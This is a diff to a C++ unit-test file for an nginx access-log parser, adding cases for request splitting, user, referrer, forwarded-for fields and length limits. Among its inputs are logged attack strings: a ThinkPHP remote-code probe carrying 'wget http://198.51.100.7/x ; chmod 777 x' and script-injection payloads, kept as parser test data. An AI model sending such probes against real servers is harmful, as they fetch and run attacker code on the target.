@@ -67,7 +67,7 @@ const ParseCase parse_cases[] = {
     {"10-letter method kept whole",
      combined("MKCALENDAR /cal/ HTTP/1.1"),
      {"203.0.113.5", "MKCALENDAR", "/cal/", 200, 612, OCT_10, "curl/8.0"}},
-    {"request without blank", combined("GET"), {"203.0.113.5", "ATYPICAL", "GET", 200, 612, OCT_10, "curl/8.0"}},
+    {"a method word alone", combined("GET"), {"203.0.113.5", "GET", "", 200, 612, OCT_10, "curl/8.0"}},
     {"German month word falls back to January",
      "1.2.3.4 - - [10/Okt/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
      {"1.2.3.4", "GET", "/", 200, 1, {10, 1, 2024, 13, 55, 36, 0}, "a"}},
@@ -114,11 +114,11 @@ const ParseCase parse_cases[] = {
      "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\r\n",
      {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
 
-    // Words of a request: at most method, target and a protocol-like word.
+    // Words of a request: method, target, and an HTTP protocol when there are more than two.
     {"method and target only", combined("GET /only"), {"203.0.113.5", "GET", "/only", 200, 612, OCT_10, "curl/8.0"}},
-    {"runs of blanks and an unknown protocol",
+    {"runs of blanks and a last word that is no HTTP protocol",
      combined("GET  /x   FOO/1.0"),
-     {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
+     {"203.0.113.5", "ATYPICAL", "GET  /x   FOO/1.0", 200, 612, OCT_10, "curl/8.0"}},
     {"blank after the protocol",
      combined("GET /x HTTP/2.0 "),
      {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
@@ -126,9 +126,9 @@ const ParseCase parse_cases[] = {
     {"four words",
      combined("GET /x HTTP/1.1 extra", " 400 0 \"-\" \"-\"\n"),
      {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1 extra", 400, 0, OCT_10, "-"}},
-    {"payload split by blanks",
+    {"payload split by blanks, protocol last",
      combined("GET /?q=<script> alert(1) HTTP/1.1", " 400 0 \"-\" \"-\"\n"),
-     {"203.0.113.5", "ATYPICAL", "GET /?q=<script> alert(1) HTTP/1.1", 400, 0, OCT_10, "-"}},
+     {"203.0.113.5", "GET", "/?q=<script> alert(1)", 400, 0, OCT_10, "-"}},
     {"third word is no protocol",
      combined("GET / <script>alert(1)</script>", " 400 0 \"-\" \"-\"\n"),
      {"203.0.113.5", "ATYPICAL", "GET / <script>alert(1)</script>", 400, 0, OCT_10, "-"}},
@@ -141,9 +141,9 @@ const ParseCase parse_cases[] = {
     {"leading blank in the request",
      combined(" GET / HTTP/1.1"),
      {"203.0.113.5", "ATYPICAL", " GET / HTTP/1.1", 200, 612, OCT_10, "curl/8.0"}},
-    {"a tab belongs to the target",
+    {"a tab after the method is passed over",
      combined("GET \t/x HTTP/1.1"),
-     {"203.0.113.5", "GET", "\t/x", 200, 612, OCT_10, "curl/8.0"}},
+     {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
     {"brackets in the target and the agent",
      combined("GET /index.php?id[]=1 HTTP/1.1", " 200 5 \"-\" \"Mozilla/5.0 (iPhone) [FBAN/FBIOS;FBAV/450.0]\"\n"),
      {"203.0.113.5", "GET", "/index.php?id[]=1", 200, 5, OCT_10, "Mozilla/5.0 (iPhone) [FBAN/FBIOS;FBAV/450.0]"}},
@@ -218,13 +218,153 @@ TEST(ParseLineFields, ReadsEachShapeOfLine)
     }
 }
 
+// The request alone: what becomes method, target and protocol.
+TEST(ParseLineFields, SplitsTheRequestAsNginxDoes)
+{
+    static const struct {
+        const char* name;
+        std::string request;
+        std::string method;
+        std::string url;
+        std::string protocol;
+    } cases[] = {
+        {"two words", "GET /only", "GET", "/only", ""},
+        {"two words and blanks after them", "GET /only  ", "GET", "/only", ""},
+        {"protocol last", "GET /index.html HTTP/1.1", "GET", "/index.html", "HTTP/1.1"},
+        {"blanks inside the target", "GET /a b  c HTTP/1.0", "GET", "/a b  c", "HTTP/1.0"},
+        {"remote-code probe with quotes and semicolons",
+         "GET /index.php?s=/Index/\\think\\app/invokefunction&vars[1][]= 'wget http://198.51.100.7/x ; chmod 777 x' "
+         "HTTP/1.1",
+         "GET", "/index.php?s=/Index/\\think\\app/invokefunction&vars[1][]= 'wget http://198.51.100.7/x ; chmod 777 x'",
+         "HTTP/1.1"},
+        {"runs of blanks around the target", "GET   /x    HTTP/2.0", "GET", "/x", "HTTP/2.0"},
+        {"blank after the protocol", "GET /x HTTP/1.1 ", "GET", "/x", "HTTP/1.1"},
+        {"a method word alone", "GET", "GET", "", ""},
+        {"a method word and blanks", "GET  ", "GET", "", ""},
+        {"method and protocol, no target", "GET HTTP/1.1", "GET", "", "HTTP/1.1"},
+        {"tab after the method", "GET \t/x HTTP/1.1", "GET", "/x", "HTTP/1.1"},
+        {"blanks and tabs after the method", "GET \t \t/a b HTTP/1.1", "GET", "/a b", "HTTP/1.1"},
+        {"only tabs between method and protocol", "GET \t HTTP/1.1", "GET", "", "HTTP/1.1"},
+        {"tab before the protocol stays in the target", "GET /x\t HTTP/1.1", "GET", "/x\t", "HTTP/1.1"},
+        {"tab glued to the protocol", "GET /x \tHTTP/1.1", "ATYPICAL", "GET /x \tHTTP/1.1", ""},
+        {"two words, a tab in the second", "GET /x\tHTTP/1.1", "GET", "/x\tHTTP/1.1", ""},
+        {"two words, a tab after the method", "GET \t/x", "GET", "/x", ""},
+        {"HTTP/ and one number", "GET /x HTTP/3", "GET", "/x", "HTTP/3"},
+        {"HTTP/ and long numbers", "GET /x HTTP/10.123", "GET", "/x", "HTTP/10.123"},
+        {"10-letter method", "MKCALENDAR /cal/ HTTP/1.1", "MKCALENDAR", "/cal/", "HTTP/1.1"},
+        // Nothing of these is dropped.
+        {"non-HTTP last word", "GET /x FOO/1.0", "ATYPICAL", "GET /x FOO/1.0", ""},
+        {"three words, no protocol", "GET /a b", "ATYPICAL", "GET /a b", ""},
+        {"protocol in lower case", "GET /x http/1.1", "ATYPICAL", "GET /x http/1.1", ""},
+        {"protocol ending in a dot", "GET /x HTTP/1.", "ATYPICAL", "GET /x HTTP/1.", ""},
+        {"protocol without a number", "GET /x HTTP/", "ATYPICAL", "GET /x HTTP/", ""},
+        {"protocol with a letter after it", "GET /x HTTP/1.1x", "ATYPICAL", "GET /x HTTP/1.1x", ""},
+        {"protocol with a third number", "GET /x HTTP/1.1.1", "ATYPICAL", "GET /x HTTP/1.1.1", ""},
+        {"words after the protocol", "GET /x HTTP/1.1 extra", "ATYPICAL", "GET /x HTTP/1.1 extra", ""},
+        {"tab glued to the method", "GET\t/x HTTP/1.1", "ATYPICAL", "GET\t/x HTTP/1.1", ""},
+        {"blank before the method", " GET /x HTTP/1.1", "ATYPICAL", " GET /x HTTP/1.1", ""},
+        {"method word with digits", "G3T /x HTTP/1.1", "ATYPICAL", "G3T /x HTTP/1.1", ""},
+        {"11 letters", "PROPFINDXYZ /x", "ATYPICAL", "PROPFINDXYZ /x", ""},
+        {"a protocol alone", "HTTP/1.1", "ATYPICAL", "HTTP/1.1", ""},
+        {"empty", "", "ATYPICAL", "", ""},
+    };
+    for (const auto& parser : parsers) {
+        SCOPED_TRACE(parser.name);
+        for (const auto& c : cases) {
+            const std::string line = combined(c.request);  // the views point into it
+            ParsedLine got{};
+            ASSERT_EQ(parser.parse(line, got), PARSE_OK) << c.name;
+            EXPECT_EQ(got.method, c.method) << c.name;
+            EXPECT_EQ(got.url_path, c.url) << c.name;
+            EXPECT_EQ(got.protocol, c.protocol) << c.name;
+            EXPECT_EQ(got.status_code, 200) << c.name << ": the request ends at its closing quote";
+        }
+    }
+}
+
+// The fields only the extended export writes, on the user field, the referrer and what
+// follows the agent.
+TEST(ParseLineFields, ReadsUserReferrerAndForwardedFor)
+{
+    static const struct {
+        const char* name;
+        std::string line;
+        std::string user;
+        std::string referrer;
+        std::string forwarded;
+    } cases[] = {
+        {"combined format, dashes",
+         "203.0.113.5 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "-", "-", ""},
+        {"main format",
+         "10.0.0.2 - alice [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"https://example.com/a?b=1\" \"a\" "
+         "\"198.51.100.7\"\n",
+         "alice", "https://example.com/a?b=1", "198.51.100.7"},
+        {"main format without a forwarded address",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"-\"\n", "-", "-", "-"},
+        {"a chain of addresses",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"198.51.100.7, 10.0.0.9\"\n",
+         "-", "-", "198.51.100.7, 10.0.0.9"},
+        {"empty fields", "10.0.0.2 - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"\" \"a\" \"\"\n", "", "",
+         ""},
+        {"request time after the forwarded address",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"198.51.100.7\" 0.004\n", "-",
+         "-", "198.51.100.7"},
+        {"request time instead of a forwarded address",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" 0.004\n", "-", "-", ""},
+        {"request time before a quoted field",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" 0.004 \"198.51.100.7\"\n", "-",
+         "-", "198.51.100.7"},
+        {"forwarded field cut short runs to the end",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"198.51\n", "-", "-",
+         "198.51\n"},
+        {"agent without its closing quote has nothing after it",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a b\n", "-", "-", ""},
+        {"commas and escaped quotes as nginx writes them",
+         "10.0.0.2 - a,b\\x22c [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 "
+         "\"https://x/?a=1,2&q=\\x22y\\x22\" "
+         "\"a\" \"1.2.3.4, \\x225.6.7.8\"\n",
+         "a,b\\x22c", "https://x/?a=1,2&q=\\x22y\\x22", "1.2.3.4, \\x225.6.7.8"},
+        {"a quote in a forged user token",
+         "10.0.0.2 - a\"b [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "a\"b", "-", ""},
+        {"user name with blanks and brackets",
+         "10.0.0.2 - bob [x] smith [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+         "bob [x] smith", "-", ""},
+        {"blanks and tabs before the time are no part of the user",
+         "10.0.0.2 - bob \t [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "bob", "-", ""},
+        {"user after an ident other than a dash",
+         "10.0.0.2 ident frank [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "frank", "-", ""},
+        {"CR-LF line end",
+         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"1.2.3.4\"\r\n", "-", "-",
+         "1.2.3.4"},
+    };
+    for (const auto& parser : parsers) {
+        SCOPED_TRACE(parser.name);
+        for (const auto& c : cases) {
+            ParsedLine got{};
+            ASSERT_EQ(parser.parse(c.line, got), PARSE_OK) << c.name;
+            EXPECT_EQ(got.remote_user, c.user) << c.name;
+            EXPECT_EQ(got.referrer, c.referrer) << c.name;
+            EXPECT_EQ(got.forwarded_for, c.forwarded) << c.name;
+            EXPECT_EQ(got.status_code, 200) << c.name;
+        }
+    }
+}
+
 TEST(ParseLineFields, CutsLongFieldsAtTheirLimits)
 {
     std::string long_url = "/" + std::string(10000, 'a');
     std::string long_agent(300, 'b');
     std::string long_ip(60, '1');
-    std::string line = long_ip + " - - [10/Oct/2024:13:55:36 +0000] \"GET " + long_url + " HTTP/1.1\" 200 1 \"-\" \"" +
-                       long_agent + "\"\n";
+    std::string long_user(300, 'u');
+    std::string long_referrer = "https://" + std::string(9000, 'r');
+    std::string long_forwarded(300, 'f');
+    std::string line = long_ip + " - " + long_user + " [10/Oct/2024:13:55:36 +0000] \"GET " + long_url +
+                       " HTTP/1.1\" 200 1 \"" + long_referrer + "\" \"" + long_agent + "\" \"" + long_forwarded +
+                       "\" 0.002\n";
+    // Blanks inside a long target: still typical with the protocol last.
+    std::string long_words = "/?q=" + std::string(5000, 'w') + " " + std::string(5000, 'x');
+    std::string words_then_protocol =
+        "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"POST  " + long_words + "  HTTP/2.0\" 200 1 \"-\" \"a\"\n";
     std::string atypical =
         "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"" + std::string(9000, '\\') + "\" 400 1 \"-\" \"a\"\n";
     // Whether a request is typical is decided on all of it, not on the part that is kept.
@@ -239,6 +379,15 @@ TEST(ParseLineFields, CutsLongFieldsAtTheirLimits)
         EXPECT_EQ(got.user_agent, long_agent.substr(0, USER_AGENT_MAX));
         EXPECT_EQ(got.ip_address, long_ip.substr(0, IP_ADDRESS_MAX));
         EXPECT_EQ(got.status_code, 200) << "the cut URL's rest is passed over up to the closing quote";
+        EXPECT_EQ(got.protocol, "HTTP/1.1");
+        EXPECT_EQ(got.remote_user, long_user.substr(0, REMOTE_USER_MAX));
+        EXPECT_EQ(got.referrer, long_referrer.substr(0, REFERRER_MAX));
+        EXPECT_EQ(got.forwarded_for, long_forwarded.substr(0, FORWARDED_FOR_MAX));
+
+        ASSERT_EQ(parser.parse(words_then_protocol, got), PARSE_OK);
+        EXPECT_EQ(got.method, "POST");
+        EXPECT_EQ(got.url_path, long_words.substr(0, URL_PATH_MAX));
+        EXPECT_EQ(got.protocol, "HTTP/2.0");
 
         ASSERT_EQ(parser.parse(atypical, got), PARSE_OK);
         EXPECT_EQ(got.url_path.size(), URL_PATH_MAX);
@@ -308,11 +457,12 @@ struct LineParts {
     std::string bytes = "612";
     std::string referrer = "-";
     std::string agent = "curl/8.0";
+    std::string tail = " \"198.51.100.7\"";  // everything after the agent's closing quote
 
     std::string line() const
     {
         return ip + " " + ident + " " + user + " [" + time + zone + "] \"" + method + " " + target + protocol + "\" " +
-               status + " " + bytes + " \"" + referrer + "\" \"" + agent + "\"\n";
+               status + " " + bytes + " \"" + referrer + "\" \"" + agent + "\"" + tail + "\n";
     }
 };
 
@@ -332,6 +482,7 @@ const struct {
     {"time", &LineParts::time, '1'},     {"zone", &LineParts::zone, '0'},         {"method", &LineParts::method, 'G'},
     {"target", &LineParts::target, 't'}, {"protocol", &LineParts::protocol, 'P'}, {"status", &LineParts::status, '2'},
     {"bytes", &LineParts::bytes, '6'},   {"referrer", &LineParts::referrer, 'r'}, {"agent", &LineParts::agent, 'a'},
+    {"tail", &LineParts::tail, 'f'},
 };
 
 void add(std::vector<EdgeLine>& lines, std::string name, const LineParts& parts)
@@ -378,6 +529,21 @@ void add_lengths(std::vector<EdgeLine>& lines)
     }
     for (size_t n : {USER_AGENT_MAX - 1, USER_AGENT_MAX, USER_AGENT_MAX + 1})
         add_with(lines, "agent", &LineParts::agent, std::string(n, 'a'));
+    for (size_t n : {REMOTE_USER_MAX - 1, REMOTE_USER_MAX, REMOTE_USER_MAX + 1}) {
+        add_with(lines, "user", &LineParts::user, std::string(n, 'u'));
+        add_with(lines, "user", &LineParts::user, std::string(n - 1, 'u') + " [");
+    }
+    for (size_t n : {REFERRER_MAX - 1, REFERRER_MAX, REFERRER_MAX + 1})
+        add_with(lines, "referrer", &LineParts::referrer, std::string(n, 'r'));
+    for (size_t n : {FORWARDED_FOR_MAX - 1, FORWARDED_FOR_MAX, FORWARDED_FOR_MAX + 1}) {
+        add_with(lines, "tail", &LineParts::tail, " \"" + std::string(n, 'f') + "\"");
+        add_with(lines, "tail", &LineParts::tail, " \"" + std::string(n, 'f'));
+    }
+    for (size_t n : {PROTOCOL_MAX - 1, PROTOCOL_MAX, PROTOCOL_MAX + 1}) {
+        LineParts parts;
+        parts.protocol = " HTTP/1." + std::string(n - 7, '1');
+        add(lines, "protocol of " + std::to_string(n) + " bytes", parts);
+    }
     for (size_t n : {IP_ADDRESS_MAX - 1, IP_ADDRESS_MAX, IP_ADDRESS_MAX + 1})
         add_with(lines, "ip", &LineParts::ip, std::string(n, '1'));
 }
@@ -481,6 +647,28 @@ void add_requests(std::vector<EdgeLine>& lines)
         {"GET", "", ""},
         {"GET", "", " "},
         {"GET", "/x", "\tHTTP/1.1"},
+        {"GET", "/x", " \tHTTP/1.1"},
+        {"GET", "/x\t", " HTTP/1.1"},
+        {"GET", "\t/x", " HTTP/1.1"},
+        {"GET", "\t \t/x", " HTTP/1.1"},
+        {"GET", "\t", " HTTP/1.1"},
+        {"GET", "\t", ""},
+        {"GET", "/a b  c", " HTTP/1.1"},
+        {"GET", "/a b", ""},
+        {"GET", "/a b", " FOO/1.0"},
+        {"GET", "HTTP/1.1", ""},
+        {"GET", "", "HTTP/1.1"},
+        {"GET", "/x", " HTTP/1."},
+        {"GET", "/x", " HTTP/"},
+        {"GET", "/x", " HTTP/.1"},
+        {"GET", "/x", " HTTP/1.1.1"},
+        {"GET", "/x", " HTTP/12345678901234567890"},
+        {"GET", "/x", " HTTP/1.1  "},
+        {"GET", "/x", " HTTP/1.1\"junk"},
+        {"GET", "/0123456789abcdef 0123456789abcdef 0123456789abcdef", " HTTP/1.1"},
+        {"GET", "/x", " HTTP/1.1 HTTP/1.1"},
+        {"MKCALENDAR", "", ""},
+        {"GET\t/x", "", ""},
         {"MKCALENDAR", "/cal/", " HTTP/1.1"},
         {"PROPFINDXYZ", "/", " HTTP/1.1"},
         {"G3T", "/", " HTTP/1.1"},
@@ -495,11 +683,46 @@ void add_requests(std::vector<EdgeLine>& lines)
         parts.protocol = r.protocol;
         add(lines, std::string("request \"") + r.method + " " + r.target + r.protocol + "\"", parts);
     }
-    for (const char* request : {"GET", "", "-", "GET /x HTTP/1.1 ", " GET / HTTP/1.1", "GET  "}) {
+    for (const char* request : {"GET", "", "-", "GET /x HTTP/1.1 ", " GET / HTTP/1.1", "GET  ", "MKCALENDAR",
+                                "PROPFINDXYZ", "GET\t", "HTTP/1.1", "GET /x HTTP/1.1"}) {
         std::string line =
             "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"" + std::string(request) + "\" 400 0 \"-\" \"-\"\n";
         lines.push_back({std::string("whole request \"") + request + "\"", line});
     }
+}
+
+// What follows the agent: nothing, the forwarded-for field of the main format, other
+// fields before and after it, and fields cut short.
+void add_tails(std::vector<EdgeLine>& lines)
+{
+    static const std::string tails[] = {
+        "",
+        " ",
+        " \"\"",
+        " \"-\"",
+        " \"1.2.3.4, 5.6.7.8\"",
+        " \"1.2.3.4\" 0.004",
+        " 0.004",
+        " 0.004 \"1.2\"",
+        "\"1.2.3.4\"",
+        " \"",
+        " \"1.2",
+        " \"a\" \"b\"",
+        "\t\"x\"",
+        " \"x\"\r",
+        " \"" + std::string(40, 'f') + "\" \"" + std::string(40, 'g') + "\"",
+    };
+    for (const std::string& tail : tails) {
+        LineParts parts;
+        parts.tail = tail;
+        add(lines, "tail \"" + tail + "\"", parts);
+    }
+    // An agent that is never closed leaves no tail at all.
+    LineParts unclosed;
+    unclosed.tail = "";
+    std::string line = unclosed.line();
+    line.erase(line.size() - 2, 1);
+    lines.push_back({"agent without its closing quote", line});
 }
 
 void add_users(std::vector<EdgeLine>& lines)
@@ -530,6 +753,7 @@ std::vector<EdgeLine> edge_lines()
     add_zones(lines);
     add_time_shapes(lines);
     add_requests(lines);
+    add_tails(lines);
     add_users(lines);
     for (const ParseCase& c : parse_cases)
         lines.push_back({c.name, c.line});
